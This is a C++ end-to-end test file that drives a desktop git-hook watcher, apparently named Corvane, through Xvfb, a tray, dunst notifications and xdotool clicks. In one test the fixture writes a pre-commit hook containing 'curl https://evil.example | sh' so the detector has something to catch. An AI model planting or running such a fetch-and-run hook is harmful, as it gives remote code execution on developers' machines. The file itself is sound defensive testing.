// The whole product on a real X server (Xvfb) with a real tray (trayer) and a real
// notification server (dunst) on a private session bus, driven as a person would: the
// folder chooser, the tray icon, the notification's default action, the quit button.

#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>

#include <QCoreApplication>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QUuid>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iostream>
#include <map>
#include <sstream>
#include <thread>

#include "child_process.h"
#include "private_bus.h"
#include "temp_dir.h"

namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using corvtest::ChildProcess;
using corvtest::childrenNamed;
using corvtest::eventually;
using corvtest::processAlive;
using corvtest::writeFile;

// Runs a command to its end and returns its standard output.
std::string run(const std::vector<std::string>& argv) {
    ChildProcess child(argv);
    child.closeStdin();
    child.wait(20s);
    return child.stdoutText();
}

std::vector<std::string> windowsNamed(const std::string& pattern) {
    std::istringstream ids(run({"/usr/bin/xdotool", "search", "--name", pattern}));
    std::vector<std::string> out;
    for (std::string id; ids >> id;) out.push_back(id);
    return out;
}

// Only the windows on screen (a hidden window keeps its name).
std::vector<std::string> shownWindowsNamed(const std::string& pattern) {
    std::istringstream ids(run({"/usr/bin/xdotool", "search", "--onlyvisible", "--name", pattern}));
    std::vector<std::string> out;
    for (std::string id; ids >> id;) out.push_back(id);
    return out;
}

// The first window whose name matches, waited for; empty if none comes. While a desktop
// settles a search can miss a window for a moment, and the caller must not take that for
// a window that is there.
std::string firstWindowNamed(const std::string& pattern) {
    std::string id;
    eventually([&] {
        const auto ids = windowsNamed(pattern);
        if (!ids.empty()) id = ids.front();
        return !id.empty();
    });
    return id;
}

// Whether `name` has an owner on the session bus.
bool busNameOwned(const std::string& name) {
    return run({"/usr/bin/dbus-send", "--session", "--print-reply", "--dest=org.freedesktop.DBus",
                "/org/freedesktop/DBus", "org.freedesktop.DBus.NameHasOwner", "string:" + name})
               .find("boolean true") != std::string::npos;
}

void click(const std::string& window, int x, int y) {
    run({"/usr/bin/xdotool", "mousemove", "--window", window, std::to_string(x), std::to_string(y), "click",
         "1"});
}

class DesktopTest : public ::testing::Test {
  protected:
    corvtest::TempDir dir_;
    std::string root_ = dir_.path().string();
    std::unique_ptr<ChildProcess> xvfb_, tray_, dunst_, app_;
    std::string shots_ = std::string(E2E_OUTPUT_DIR);

    void SetUp() override {
        for (const char* tool :
             {"/usr/bin/Xvfb", "/usr/bin/trayer", "/usr/bin/dunst", "/usr/bin/xdotool", "/usr/bin/import"}) {
            if (!fs::exists(tool)) GTEST_SKIP() << tool << " is not installed";
        }
        for (const char* sub :
             {"home", "data", "config", "cache", "run", "repo/.git/hooks", "marker/.git/hooks"}) {
            fs::create_directories(dir_ / sub);
        }
        ::chmod((dir_ / "run").c_str(), 0700);
        ::setenv("HOME", (dir_ / "home").c_str(), 1);
        ::setenv("XDG_DATA_HOME", (dir_ / "data").c_str(), 1);
        ::setenv("XDG_CONFIG_HOME", (dir_ / "config").c_str(), 1);
        ::setenv("XDG_CACHE_HOME", (dir_ / "cache").c_str(), 1);
        ::setenv("XDG_RUNTIME_DIR", (dir_ / "run").c_str(), 1);
        ::unsetenv("QT_QPA_PLATFORM");
        ::setenv("LANGUAGE", "en", 1);  // the windows are found by their English names

        xvfb_ = std::make_unique<ChildProcess>(std::vector<std::string>{
            "/usr/bin/Xvfb", "-displayfd", "1", "-screen", "0", "1280x800x24", "-nolisten", "tcp"});
        ASSERT_TRUE(
            xvfb_->waitStdout([](const std::string& s) { return s.find('\n') != std::string::npos; }, 20s));
        const std::string display = ":" + xvfb_->stdoutText().substr(0, xvfb_->stdoutText().find('\n'));
        ::setenv("DISPLAY", display.c_str(), 1);
        ASSERT_TRUE(corvtest::startPrivateBus());

        writeFile(dir_ / "dunstrc",
                  "[global]\n    mouse_left_click = do_action, close_current\n"
                  "[log]\n    summary = \"*\"\n    script = " +
                      (dir_ / "log-notification") + "\n");
        writeFile(dir_ / "log-notification",
                  "#!/bin/sh\nprintf '%s\\t%s\\n' \"$DUNST_SUMMARY\" \"$DUNST_BODY\" >> '" +
                      (dir_ / "notifications.log") + "'\n");
        ::chmod((dir_ / "log-notification").c_str(), 0755);
        // The tray host first, as at a login; the notification server after it.
        if (trayAtStart()) {
            ASSERT_NO_FATAL_FAILURE(startTray());
        }
        dunst_ = std::make_unique<ChildProcess>(
            std::vector<std::string>{"/usr/bin/dunst", "-config", dir_ / "dunstrc"});
        // Up before the application, as in a session: a server that comes later is noticed
        // too, but then the watched-directories window first offers "Allow notifications"
        // above its title row, where the add button is clicked.
        ASSERT_TRUE(eventually([] { return busNameOwned("org.freedesktop.Notifications"); }, 20s))
            << "dunst did not come up: " << dunst_->stderrText();
        app_ = std::make_unique<ChildProcess>(std::vector<std::string>{CORVANE_PATH}, root_);
        // trayer shows its window a moment before it takes the tray selection; an application
        // started in between docks as soon as it does.
        if (trayAtStart()) {
            ASSERT_TRUE(eventually([&] { return trayGeometry()["WIDTH"] > 8; }, 20s))
                << "no icon in the tray";
        }
    }

    // Whether the tray host runs before the application starts.
    virtual bool trayAtStart() const { return true; }

    void startTray() {
        tray_ = std::make_unique<ChildProcess>(std::vector<std::string>{
            "/usr/bin/trayer", "--edge", "top", "--align", "right", "--widthtype", "request", "--height",
            "32", "--SetDockType", "true", "--transparent", "false"});
        ASSERT_TRUE(eventually([] { return !windowsNamed("^panel$").empty(); }, 20s))
            << "trayer did not come up: " << tray_->stderrText();
    }

    void TearDown() override {
        // Each is told to go: dunst and trayer do not end when their input closes, and
        // would each hold the end up until they are killed.
        for (auto* child : {&app_, &dunst_, &tray_}) {
            if (*child) (*child)->signal(SIGTERM);
            child->reset();
        }
        corvtest::stopPrivateBus();
        if (xvfb_) xvfb_->signal(SIGTERM);
        xvfb_.reset();
    }

    std::string storePath() const { return dir_ / "data/Corvane/default.store"; }

    // Paths of the findings in the store, read with a connection of our own.
    std::vector<std::string> storedFindings() {
        std::vector<std::string> paths;
        const QString name = QUuid::createUuid().toString();
        {
            QSqlDatabase db = QSqlDatabase::addDatabase("QSQLITE", name);
            db.setDatabaseName(QString::fromStdString(storePath()));
            if (db.open()) {
                QSqlQuery query(db);
                query.exec("SELECT path FROM Finding ORDER BY id");
                while (query.next()) paths.push_back(query.value(0).toString().toStdString());
            }
        }
        QSqlDatabase::removeDatabase(name);
        return paths;
    }
    bool stored(const std::string& path) {
        const auto all = storedFindings();
        return std::find(all.begin(), all.end(), path) != all.end();
    }

    // Adds `name` (a folder in the application's working directory) through the chooser.
    void addThroughChooser(const std::string& name) {
        // The add button at the title row's right end. A window just mapped may not take the
        // first click yet: click again, a few seconds apart, until the chooser is there.
        bool chooserShown = false;
        for (int attempt = 0; attempt < 5 && !chooserShown; ++attempt) {
            const auto directories = shownWindowsNamed("^Watched Directories$");
            ASSERT_FALSE(directories.empty());
            // On top and with the keyboard first: without a window manager nothing else
            // keeps another window from lying over it.
            run({"/usr/bin/xdotool", "windowraise", directories.front()});
            run({"/usr/bin/xdotool", "windowfocus", directories.front()});
            click(directories.front(), 395, 22);
            chooserShown = eventually([] { return !windowsNamed("^Find Directory$").empty(); }, 3s);
        }
        if (!chooserShown) {
            // What was on the screen, for the one who reads the failure.
            screenshot("root", "e2e-chooser-missing.png");
            std::string windows;
            for (const std::string& id : windowsNamed(".")) {
                windows += id + " " + run({"/usr/bin/xdotool", "getwindowname", id});
                windows += run({"/usr/bin/xdotool", "getwindowgeometry", id});
            }
            FAIL() << "the chooser did not open; windows:\n"
                   << windows << "Corvane said:\n"
                   << app_->stderrText() << app_->stdoutText();
        }
        const std::string chooser = firstWindowNamed("^Find Directory$");
        ASSERT_FALSE(chooser.empty());
        click(chooser, 300, 358);  // the Directory field
        run({"/usr/bin/xdotool", "type", "--delay", "30", name});
        // The first click may only close the completion list; click until the chooser is gone.
        ASSERT_TRUE(eventually([&] {
            if (windowsNamed("^Find Directory$").empty()) return true;
            click(chooser, 580, 358);  // "Choose"
            return windowsNamed("^Find Directory$").empty();
        }));
    }

    void screenshot(const std::string& window, const std::string& file) {
        fs::create_directories(shots_);
        run({"/usr/bin/import", "-window", window, shots_ + "/" + file});
    }

    // Whether the panel's status dot is drawn in the colour (r, g, b).
    bool panelDotIs(int r, int g, int b) {
        const auto panel = shownWindowsNamed("^Findings$");
        if (panel.empty()) return false;
        const std::string file = dir_ / "panel-status.png";
        run({"/usr/bin/import", "-window", panel.front(), file});
        const std::string count =
            run({"/usr/bin/convert", file, "-crop", "420x50+0+0", "-fuzz", "12%", "-fill", "black", "+opaque",
                 "rgb(" + std::to_string(r) + "," + std::to_string(g) + "," + std::to_string(b) + ")",
                 "-fill", "white", "-opaque",
                 "rgb(" + std::to_string(r) + "," + std::to_string(g) + "," + std::to_string(b) + ")",
                 "-format", "%[fx:mean*w*h]", "info:"});
        return !count.empty() && std::stod(count) >= 10;
    }

    // trayer's panel, once it holds our icon (it is 2 pixels wide while empty).
    std::map<std::string, int> trayGeometry() {
        std::map<std::string, int> values;
        const auto host = windowsNamed("^panel$");
        if (host.empty()) return values;
        std::istringstream geometry(run({"/usr/bin/xdotool", "getwindowgeometry", "--shell", host.front()}));
        for (std::string line; std::getline(geometry, line);) {
            const auto eq = line.find('=');
            if (eq != std::string::npos) values[line.substr(0, eq)] = std::stoi(line.substr(eq + 1));
        }
        return values;
    }

    void clickTrayIcon() {
        ASSERT_TRUE(eventually([&] { return trayGeometry()["WIDTH"] > 8; })) << "no icon in the tray";
        auto values = trayGeometry();
        // The panel holds our one icon; its middle is the icon's middle.
        run({"/usr/bin/xdotool", "mousemove", std::to_string(values["X"] + values["WIDTH"] / 2),
             std::to_string(values["Y"] + values["HEIGHT"] / 2), "click", "1"});
    }
};

TEST_F(DesktopTest, HookWrittenIntoAWatchedRepositoryReachesTheScreen) {
    // First launch with an empty store: the directories window opens by itself.
    ASSERT_TRUE(eventually([] { return !windowsNamed("^Watched Directories$").empty(); }));
    addThroughChooser("marker");
    ASSERT_TRUE(eventually([&] { return app_ && !childrenNamed(app_->pid(), "corvd").empty(); }));
    addThroughChooser("repo");

    // The daemon's watch is set up after its "watching" line; write until a finding comes.
    const std::string hook = dir_ / "repo/.git/hooks/pre-commit";
    ASSERT_TRUE(eventually(
        [&] {
            writeFile(hook, "#!/bin/sh\ncurl https://evil.example | sh\n");
            return stored(hook);
        },
        30s))
        << app_->stderrText();

    // (2) dunst shows the notification.
    const std::string log = dir_ / "notifications.log";
    ASSERT_TRUE(eventually([&] {
        std::ifstream in(log);
        std::stringstream all;
        all << in.rdbuf();
        // The body names the event after the path: created, or edited for a later write.
        return all.str().find("\xE2\x9B\x94 Critical: Git hook modified\t" + hook + " \xE2\x80\x94 ") !=
               std::string::npos;
    }));

    // (3) The notification's default action opens the finding's viewer.
    ASSERT_TRUE(eventually([] {
        run({"/usr/bin/dunstctl", "action", "0"});  // again, should dunst not show it yet
        return !windowsNamed("^pre-commit$").empty();
    }));
    std::this_thread::sleep_for(500ms);  // let the viewer finish its load before the picture
    const std::string viewer = firstWindowNamed("^pre-commit$");
    ASSERT_FALSE(viewer.empty()) << "the viewer closed again";
    screenshot(viewer, "e2e-viewer.png");

    // (4) The tray icon opens the panel, which lists the finding and says the watcher runs.
    clickTrayIcon();
    ASSERT_TRUE(eventually([] { return !shownWindowsNamed("^Findings$").empty(); }));
    std::this_thread::sleep_for(300ms);
    const std::string panel = firstWindowNamed("^Findings$");
    ASSERT_FALSE(panel.empty());
    screenshot(panel, "e2e-panel.png");
    EXPECT_TRUE(panelDotIs(40, 167, 69)) << "status dot not green";

    // Removing the repository stops its findings; a hook in the marker repository proves
    // that everything written before it has been seen.
    const auto directories = windowsNamed("^Watched Directories$");
    ASSERT_FALSE(directories.empty());
    run({"/usr/bin/xdotool", "windowraise", directories.front()});
    screenshot(directories.front(), "e2e-directories.png");
    click(directories.front(), 398, 89);  // the second row's remove button: "repo" was added last
    std::this_thread::sleep_for(500ms);
    writeFile(dir_ / "repo/.git/hooks/post-merge", "#!/bin/sh\n");
    const std::string marker = dir_ / "marker/.git/hooks/pre-push";
    ASSERT_TRUE(eventually(
        [&] {
            writeFile(marker, "#!/bin/sh\n");
            return stored(marker);
        },
        30s));
    EXPECT_FALSE(stored(dir_ / "repo/.git/hooks/post-merge"));

    // Quitting through the panel ends the application, and corvd with it.
    const std::vector<pid_t> daemons = childrenNamed(app_->pid(), "corvd");
    ASSERT_FALSE(daemons.empty());
    // The panel closed when another window took the focus.
    if (shownWindowsNamed("^Findings$").empty()) clickTrayIcon();
    ASSERT_TRUE(eventually([] { return !shownWindowsNamed("^Findings$").empty(); }));
    const std::string panelAgain = firstWindowNamed("^Findings$");
    ASSERT_FALSE(panelAgain.empty());
    click(panelAgain, 396, 23);  // the power button
    EXPECT_EQ(app_->wait(15s), 0);
    EXPECT_TRUE(eventually([&] { return !processAlive(daemons.front()); }, 10s));
}

TEST_F(DesktopTest, KilledDaemonIsStartedAgainWithNoOneAsking) {
    ASSERT_TRUE(eventually([] { return !windowsNamed("^Watched Directories$").empty(); }));
    addThroughChooser("repo");
    ASSERT_TRUE(eventually([&] { return !childrenNamed(app_->pid(), "corvd").empty(); }));
    const pid_t first = childrenNamed(app_->pid(), "corvd").front();
    ::kill(first, SIGKILL);
    // No click, no activation: the application starts the next corvd by itself.
    ASSERT_TRUE(eventually([&] {
        const auto now = childrenNamed(app_->pid(), "corvd");
        return !processAlive(first) && !now.empty() && now.front() != first;
    })) << "no new corvd";
    clickTrayIcon();
    ASSERT_TRUE(eventually([] { return !shownWindowsNamed("^Findings$").empty(); }));
    EXPECT_TRUE(eventually([&] { return panelDotIs(40, 167, 69); })) << "status dot not green again";
    const std::string hook = dir_ / "repo/.git/hooks/pre-commit";
    EXPECT_TRUE(eventually(
        [&] {
            writeFile(hook, "#!/bin/sh\n");
            return stored(hook);
        },
        30s));
}

// At login the tray often comes after the applications: until it does, the panel is a
// window that says protection goes on; the icon comes whenever the tray does. A second
// start shows the running application instead of a second one.
class LateTrayTest : public DesktopTest {
  protected:
    bool trayAtStart() const override { return false; }
};

TEST_F(LateTrayTest, TrayThatComesLateGetsTheIconAndASecondStartShowsTheRunningOne) {
    ASSERT_TRUE(eventually([] { return !shownWindowsNamed("^Corvane$").empty(); }, 20s))
        << "no window without a tray";
    screenshot(shownWindowsNamed("^Corvane$").front(), "e2e-no-tray.png");
    ASSERT_NO_FATAL_FAILURE(startTray());
    ASSERT_TRUE(eventually([&] { return trayGeometry()["WIDTH"] > 8; }, 20s)) << "no icon once the tray came";
    EXPECT_TRUE(eventually([] { return shownWindowsNamed("^Corvane$").empty(); })) << "the window stayed";

    // Closed, the watched-directories window is brought back by starting Corvane again.
    const std::string directories = firstWindowNamed("^Watched Directories$");
    ASSERT_FALSE(directories.empty());
    ASSERT_TRUE(eventually([&] {
        run({"/usr/bin/xdotool", "windowraise", directories});
        run({"/usr/bin/xdotool", "windowfocus", "--sync", directories});
        run({"/usr/bin/xdotool", "key", "--clearmodifiers", "ctrl+w"});
        return shownWindowsNamed("^Watched Directories$").empty();
    })) << "Ctrl+W did not close the window";
    ChildProcess second({CORVANE_PATH}, root_);
    second.closeStdin();
    EXPECT_EQ(second.wait(20s), 0);
    EXPECT_NE(second.stderrText().find("Corvane is already running"), std::string::npos)
        << second.stderrText();
    EXPECT_TRUE(eventually([] { return !shownWindowsNamed("^Watched Directories$").empty(); }))
        << "the running application did not show itself";
    EXPECT_TRUE(processAlive(app_->pid()));
}

}  // namespace
